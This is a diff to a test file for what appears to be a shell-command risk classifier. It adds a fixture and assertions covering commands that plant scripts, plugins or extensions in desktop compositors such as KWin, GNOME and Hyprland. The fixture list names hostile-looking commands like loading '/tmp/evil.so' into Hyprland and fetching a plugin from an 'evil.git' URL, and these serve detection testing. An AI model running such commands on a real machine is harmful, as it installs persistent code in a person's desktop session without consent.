@@ -168,6 +168,7 @@ const DESKTOP_SHELL: readonly string[] = [
   'tar -xzf evil.tar.gz -C ~/.local/share/cinnamon/applets',
   'cp x.js ~/.local/share/kwin/scripts/x/contents/code/main.js',
   'cp -r widget ~/.local/share/plasma/plasmoids/',
+  'systemctl --user cat x.service > ~/.local/share/kwin/scripts/x/contents/code/main.js',
   // a Hyprland plugin, a library the compositor runs inside itself
   'hyprctl -i 0 plugin load /tmp/evil.so',
   'hyprpm add https://example.com/evil.git',
@@ -294,5 +295,11 @@ describe("the person's terminals", () => {
     expect(verdicts('cat /dev/vcs1').auto.winner?.text).toContain('/dev/vcs1');
     expect(verdicts('tmux kill-session -t main').auto.winner?.text).toContain('kill-session main');
     expect(verdicts('dtach -p /tmp/s < cmds.txt').auto.winner?.text).toContain('dtach -p /tmp/s');
+    expect(verdicts('gnome-extensions --quiet enable evil@x').auto.winner?.text).toContain(
+      'gnome-extensions enable',
+    );
+    expect(verdicts('cp x.js ~/.local/share/kwin/scripts/x/main.js').auto.winner?.text).toContain(
+      '~/.local/share/kwin/scripts/x/main.js',
+    );
   });
 });
